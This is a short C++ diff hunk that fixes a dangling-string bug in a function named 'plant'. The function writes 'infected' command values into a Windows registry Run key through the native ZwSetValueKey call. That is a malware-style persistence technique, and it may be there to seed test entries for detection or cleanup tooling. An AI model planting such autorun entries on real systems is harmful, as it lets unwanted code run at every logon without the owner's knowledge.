@@ -62,7 +62,8 @@ inline bool plant(const std::wstring& runKey, int count)
     if (raw::createPath(key, runKey, 0) < 0) return false;
     for (int n = 0; n < count; ++n) {
         const raw::Bytes data = raw::sz(infectedCommand(n));
-        UNICODE_STRING name = raw::counted(valueName(n));
+        const std::wstring text = valueName(n);  // outlives the counted string that points into it
+        UNICODE_STRING name = raw::counted(text);
         if (ZwSetValueKey(key.handle, &name, 0, regSz, const_cast<uint8_t*>(data.data()),
                           static_cast<ULONG>(data.size())) < 0)
             return false;
